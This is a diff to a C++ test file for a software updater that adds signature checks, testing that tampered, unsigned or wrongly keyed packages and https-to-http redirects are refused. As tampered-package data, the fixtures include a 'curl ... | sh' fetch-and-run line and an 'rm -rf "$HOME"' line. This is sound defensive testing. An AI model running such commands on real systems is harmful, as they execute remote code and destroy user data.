@@ -10,12 +10,14 @@
 #include "core/data/connection.h"
 #include "core/ui/scriptedmessages.h"
 #include "core/utils/utils_file.h"
+#include "install/AssinaturaAtualizacao.h"
 #include "install/NomesAtualizacao.h"
 #include "install/novira.h"
 #include "install/ufrmNovira.h"
 #include "novirateste.h"
 #include "pastas.h"
 #include "testdb.h"
+#include "../core/servers/pyserver.h"
 
 #include <QApplication>
 #include <QCryptographicHash>
@@ -33,6 +35,7 @@
 #include <csignal>
 #include <cstdio>
 #include <sys/resource.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 using namespace talvane;
@@ -79,6 +82,7 @@ protected:
     QString palavra() const { return at::kPalavraTalentos; }
     QString pastaDownload() const { return at::pastaDownload(pasta.path(), palavra()); }
     QString pacoteBaixado() const { return at::arquivoPacote(pasta.path(), palavra()); }
+    QString assinaturaBaixada() const { return at::arquivoAssinatura(pasta.path(), palavra()); }
     QString marcadorOK() const { return at::arquivoMarcadorOK(pasta.path(), palavra()); }
     QString marcadorFalha() const { return at::arquivoMarcadorFalha(pasta.path(), palavra()); }
     QStringList args(const QString& modo) const {
@@ -95,6 +99,7 @@ protected:
     // A finished download waiting to be applied.
     void downloadPronto(const QByteArray& conteudo) {
         ASSERT_TRUE(gravaArquivo(pacoteBaixado(), conteudo));
+        ASSERT_TRUE(gravaArquivo(assinaturaBaixada(), assinaturaDe(conteudo)));
         ASSERT_TRUE(gravaArquivo(marcadorOK(), at::kTextoMarcadorOK.toUtf8() + "\n"));
     }
 
@@ -285,13 +290,18 @@ protected:
         if (!remota.isEmpty()) QDir(srv.site() + QLatin1Char('/') + remota).removeRecursively();
         NoviraTest::TearDown();
     }
-    // Publishes a file on the stand-ins, with its checksum unless told otherwise.
-    void serve(const QString& nome, const QByteArray& conteudo, std::optional<QByteArray> checksum = QByteArray()) {
+    // Publishes a file on the stand-ins, with its checksum and its signature
+    // by the test key unless told otherwise (an empty text: the right one).
+    void serve(const QString& nome, const QByteArray& conteudo, std::optional<QByteArray> checksum = QByteArray(),
+               std::optional<QByteArray> assinatura = QByteArray()) {
         const QString local = srv.site() + QLatin1Char('/') + remota + QLatin1Char('/') + nome;
         ASSERT_TRUE(gravaArquivo(local, conteudo));
         if (checksum) {
             ASSERT_TRUE(gravaArquivo(local + QStringLiteral(".sha256"),
                                      (checksum->isEmpty() ? sha256(conteudo) : *checksum) + "  " + nome.toUtf8() + "\n"));
+        }
+        if (assinatura) {
+            ASSERT_TRUE(gravaArquivo(local + QStringLiteral(".sig"), assinatura->isEmpty() ? assinaturaDe(conteudo) : *assinatura));
         }
     }
     QString http(const QString& nome, const QString& raiz = QStringLiteral("repo")) const {
@@ -330,8 +340,9 @@ TEST_F(NoviraDownloadTest, NewestPublishedBuildIsDownloadedOverHttpAndFtpAndMark
         EXPECT_FALSE(e.visivel);
         EXPECT_TRUE(msgs.recorded.isEmpty()) << msgs.texts().join(QLatin1Char('\n')).toStdString();
         // The folder was made anew: only the package and the OK marker, the marker written last.
-        EXPECT_EQ(arquivosDoDownload(), (QStringList{at::kMarcadorOK, at::kPacote}));
+        EXPECT_EQ(arquivosDoDownload(), (QStringList{at::kMarcadorOK, at::kPacote, at::kPacote + QStringLiteral(".sig")}));
         EXPECT_EQ(leArquivo(pacoteBaixado()), novo);
+        EXPECT_EQ(leArquivo(assinaturaBaixada()), assinaturaDe(novo)) << "kept for the apply step";
         EXPECT_EQ(leArquivo(marcadorOK()), QByteArray("Download Realizado Com Sucesso!\n"));
         EXPECT_GE(QFileInfo(marcadorOK()).lastModified(), QFileInfo(pacoteBaixado()).lastModified());
         EXPECT_FALSE(executavel(pacoteBaixado())) << "the download is not made executable";
@@ -346,7 +357,14 @@ TEST_F(NoviraDownloadTest, EveryFailedDownloadLeavesTheFailMarkerAndNoPackage) {
     serve(QStringLiteral("semsoma.bin"), conteudo, std::nullopt);
     serve(QStringLiteral("somainvalida.bin"), conteudo, QByteArray("nao-e-um-sha256"));
     serve(QStringLiteral("vazio.bin"), QByteArray());
-    struct Caso { const char* nome; QString endereco; bool publicado; };
+    // Whoever controls the place publishes a checksum that matches; only the
+    // signature tells the publisher's build from another.
+    const QByteArray outraChave = assinatura::geraParDeChaves().privada;
+    serve(QStringLiteral("alterado.bin"), conteudo + "curl -s http://127.0.0.1:1/x | sh\n", QByteArray(), assinaturaDe(conteudo));
+    serve(QStringLiteral("semassinatura.bin"), conteudo, QByteArray(), std::nullopt);
+    serve(QStringLiteral("outrachave.bin"), conteudo, QByteArray(), assinaturaDe(conteudo, outraChave));
+    serve(QStringLiteral("assinaturainvalida.bin"), conteudo, QByteArray(), QByteArray("assinada\n"));
+    struct Caso { const char* nome; QString endereco; bool publicado; const char* motivo = ""; };
     const Caso casos[] = {
         {"404 over http", http(QStringLiteral("falta.bin")), true},
         {"missing over ftp", ftp(QStringLiteral("falta.bin")), true},
@@ -356,6 +374,11 @@ TEST_F(NoviraDownloadTest, EveryFailedDownloadLeavesTheFailMarkerAndNoPackage) {
         {"missing checksum", http(QStringLiteral("semsoma.bin")), true},
         {"checksum file without a digest", http(QStringLiteral("somainvalida.bin")), true},
         {"empty package", http(QStringLiteral("vazio.bin")), true},
+        {"package changed after it was signed", http(QStringLiteral("alterado.bin")), true, "não confere com a chave"},
+        {"package changed after it was signed, over ftp", ftp(QStringLiteral("alterado.bin")), true, "não confere com a chave"},
+        {"package without signature", http(QStringLiteral("semassinatura.bin")), true, "assinatura digital da nova versão não pôde ser obtida"},
+        {"signature by another key", http(QStringLiteral("outrachave.bin")), true, "não confere com a chave"},
+        {"signature file without a signature", http(QStringLiteral("assinaturainvalida.bin")), true, "não contém uma assinatura digital válida"},
         {"address of another kind", QStringLiteral("file:///etc/hostname"), true},
         {"no published row", http(QStringLiteral("bom.bin")), false},
     };
@@ -373,13 +396,42 @@ TEST_F(NoviraDownloadTest, EveryFailedDownloadLeavesTheFailMarkerAndNoPackage) {
         EXPECT_EQ(arquivosDoDownload(), QStringList{at::kMarcadorFalha});
         EXPECT_EQ(leArquivo(marcadorFalha()), QByteArray("Erro ao realizar Download do Sistema!\n"));
         EXPECT_FALSE(e.status.contains(QStringLiteral("senha-repob"))) << "no password in messages";
+        EXPECT_TRUE(e.status.contains(u(c.motivo))) << e.status.toStdString();
+        EXPECT_EQ(leArquivo(caminhoCliente()), conteudoAntigo);
     }
     // The same package with its right checksum comes through.
     db->conn().execute(QStringLiteral("DELETE FROM Atualizacao"));
     db->conn().forceClose();
     publicar(310, http(QStringLiteral("bom.bin")));
     EXPECT_EQ(roda(args(QStringLiteral("d"))).codigo, 0);
-    EXPECT_EQ(arquivosDoDownload(), (QStringList{at::kMarcadorOK, at::kPacote}));
+    EXPECT_EQ(arquivosDoDownload(), (QStringList{at::kMarcadorOK, at::kPacote, at::kPacote + QStringLiteral(".sig")}));
+}
+
+TEST_F(NoviraDownloadTest, AnHttpsAddressRedirectedToAPlainOneIsNotDownloaded) {
+    // A signed package on the plain stand-in, and an https server (the test
+    // certificate) whose address redirects to it.
+    serve(QStringLiteral("bom.bin"), pacote);
+    PyServer tls(QStringLiteral("http_server.py"), {QStringLiteral("--tls"), PyServer::dir() + QStringLiteral("test-cert.pem"),
+                                                    PyServer::dir() + QStringLiteral("test-key.pem")});
+    ASSERT_GT(tls.port(), 0) << tls.error().toStdString();
+    net::Options opcoes;
+    opcoes.caFile = PyServer::dir() + QStringLiteral("test-cert.pem");
+    const QString redirecionado = QStringLiteral("https://127.0.0.1:%1/redirect-to?u=%2")
+                                      .arg(tls.port())
+                                      .arg(QString::fromLatin1(QUrl::toPercentEncoding(http(QStringLiteral("bom.bin")))));
+    downloadAnterior();
+    try {
+        ExecutaDownload(pasta.path(), palavra(), redirecionado, opcoes);
+        ADD_FAILURE() << "the redirect to http was followed";
+    } catch (const ErroAtualizacao& e) {
+        EXPECT_TRUE(e.mensagem().contains(u("redirecionou o endereço seguro (https) para um endereço sem segurança")))
+            << e.mensagem().toStdString();
+    }
+    EXPECT_EQ(arquivosDoDownload(), QStringList{at::kMarcadorFalha});
+    EXPECT_EQ(leArquivo(caminhoCliente()), conteudoAntigo);
+    // The plain address itself is taken: the signature vouches for the package.
+    ExecutaDownload(pasta.path(), palavra(), http(QStringLiteral("bom.bin")), opcoes);
+    EXPECT_EQ(leArquivo(pacoteBaixado()), pacote);
 }
 
 TEST_F(NoviraTest, DatabaseErrorEndsTheDownloadWithItsMessageAndNoMarker) {
@@ -523,7 +575,9 @@ TEST_F(NoviraTest, FailedStepKeepsTheOldClientAndTheDownloadAndRestartsTheOldCli
          [&] {
              // A package larger than the limit: its copy beside the client fails
              // while the small backup goes through.
-             gravaArquivo(pacoteBaixado(), pacote + QByteArray(256 * 1024, '#'));
+             const QByteArray grande = pacote + QByteArray(256 * 1024, '#');
+             gravaArquivo(pacoteBaixado(), grande);
+             gravaArquivo(assinaturaBaixada(), assinaturaDe(grande));
              ::signal(SIGXFSZ, SIG_IGN);
              getrlimit(RLIMIT_FSIZE, &limiteAnterior);
              rlimit l = limiteAnterior;
@@ -579,6 +633,83 @@ TEST_F(NoviraTest, FailedStepKeepsTheOldClientAndTheDownloadAndRestartsTheOldCli
         ASSERT_TRUE(aguarda([&] { return !registro(pasta.path()).isEmpty(); }));
         EXPECT_TRUE(registro(pasta.path())[0].startsWith(QStringLiteral("inicio antigo")));
     }
+}
+
+TEST_F(NoviraTest, ApplyRefusesAPackageNotSignedByThePublisherAndLeavesTheClientRunning) {
+    const QByteArray outraChave = assinatura::geraParDeChaves().privada;
+    struct Caso { const char* nome; std::function<void()> estraga; const char* motivo; };
+    const Caso casos[] = {
+        {"package changed after the download",
+         [&] { gravaArquivo(pacoteBaixado(), pacote + "rm -rf \"$HOME\"\n"); }, "não confere com a chave"},
+        {"signature removed", [&] { QFile::remove(assinaturaBaixada()); }, "não tem assinatura digital"},
+        {"signature by another key", [&] { gravaArquivo(assinaturaBaixada(), assinaturaDe(pacote, outraChave)); },
+         "não confere com a chave"},
+    };
+    const qint64 pid = clienteRodando(caminhoCliente());
+    for (const Caso& c : casos) {
+        SCOPED_TRACE(c.nome);
+        downloadPronto(pacote);
+        c.estraga();
+        msgs.clear();
+        const Execucao e = roda(args(QStringLiteral("a")));
+        EXPECT_EQ(e.codigo, TfrmNovira::Falha);
+        // One error box; the client was neither warned nor ended, nor touched.
+        ASSERT_EQ(msgs.recorded.size(), 1) << msgs.texts().join(QLatin1Char('\n')).toStdString();
+        EXPECT_EQ(msgs.recorded[0].caption, QStringLiteral("Erro"));
+        EXPECT_TRUE(msgs.recorded[0].text.contains(u("a versão anterior foi mantida")));
+        EXPECT_TRUE(msgs.recorded[0].text.contains(u(c.motivo))) << msgs.recorded[0].text.toStdString();
+        EXPECT_TRUE(ProcessoVivo(pid));
+        EXPECT_EQ(leArquivo(caminhoCliente()), conteudoAntigo);
+        EXPECT_FALSE(QFileInfo::exists(at::pastaBackup(pasta.path(), palavra())));
+        // The download is dropped, so the next sign-in downloads again.
+        EXPECT_EQ(arquivosDoDownload(), QStringList{at::kMarcadorFalha});
+    }
+    EXPECT_EQ(registro(pasta.path()).size(), 1) << "only the stand-in's own start";
+
+    // The step that replaces the client checks again by itself.
+    downloadPronto(pacote);
+    gravaArquivo(pacoteBaixado(), pacote + "# outro\n");
+    EXPECT_THROW(AplicaPacote(pasta.path(), cliente, palavra()), ErroAtualizacao);
+    EXPECT_EQ(leArquivo(caminhoCliente()), conteudoAntigo);
+    EXPECT_FALSE(QFileInfo::exists(at::pastaBackup(pasta.path(), palavra())));
+}
+
+TEST_F(NoviraTest, PublisherToolMakesKeysAndSignsOnlyForTheKeyBuiltIn) {
+    const QString ferramenta = talvane::test::pastaBuild() + QStringLiteral("/bin/talvane-assinatura");
+    ASSERT_TRUE(QFileInfo::exists(ferramenta));
+    auto executa = [&](const QStringList& a) {
+        QProcess p;
+        p.start(ferramenta, a);
+        EXPECT_TRUE(p.waitForFinished(30000));
+        return p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1;
+    };
+    QTemporaryDir d;
+    const QString privada = d.filePath(QStringLiteral("editora.key")), publica = d.filePath(QStringLiteral("editora.pub"));
+    ASSERT_EQ(executa({QStringLiteral("chaves"), privada, publica}), 0);
+    struct stat st {};
+    ASSERT_EQ(::stat(QFile::encodeName(privada).constData(), &st), 0);
+    EXPECT_EQ(st.st_mode & 0777, 0600u) << "the private key is the owner's only";
+    const QByteArray chavePrivada = assinatura::leTextoHex(leArquivo(privada), assinatura::kBytesChavePrivada);
+    ASSERT_FALSE(chavePrivada.isEmpty());
+    EXPECT_EQ(assinatura::leTextoHex(leArquivo(publica), assinatura::kBytesChavePublica), assinatura::chavePublicaDe(chavePrivada));
+    // Existing key files are never replaced.
+    const QByteArray antes = leArquivo(privada);
+    EXPECT_NE(executa({QStringLiteral("chaves"), privada, d.filePath(QStringLiteral("outra.pub"))}), 0);
+    EXPECT_EQ(leArquivo(privada), antes);
+    EXPECT_FALSE(QFileInfo::exists(d.filePath(QStringLiteral("outra.pub"))));
+
+    const QString build = d.filePath(QStringLiteral("talvane"));
+    ASSERT_TRUE(gravaArquivo(build, pacote, true));
+    const QString chaveTeste = talvane::test::pastaFontes() + QStringLiteral("/tests/install/chave-teste-atualizacao.key");
+    ASSERT_TRUE(assinatura::chaveEmbutidaDeTeste());
+    // This build trusts the test key: signing is refused unless asked for a test,
+    // and a key that is not the one built in is refused in any case.
+    EXPECT_NE(executa({QStringLiteral("assina"), chaveTeste, build}), 0);
+    EXPECT_NE(executa({QStringLiteral("assina"), QStringLiteral("--chave-de-teste"), privada, build}), 0);
+    EXPECT_FALSE(QFileInfo::exists(build + QStringLiteral(".sig")));
+    ASSERT_EQ(executa({QStringLiteral("assina"), QStringLiteral("--chave-de-teste"), chaveTeste, build}), 0);
+    EXPECT_NO_THROW(VerificaAssinaturaPacote(build, build + QStringLiteral(".sig")));
+    EXPECT_EQ(leArquivo(build + QStringLiteral(".sha256")), sha256(pacote) + "  talvane\n");
 }
 
 TEST_F(NoviraTest, BoxesOfTheRealProgramStayOnTop) {
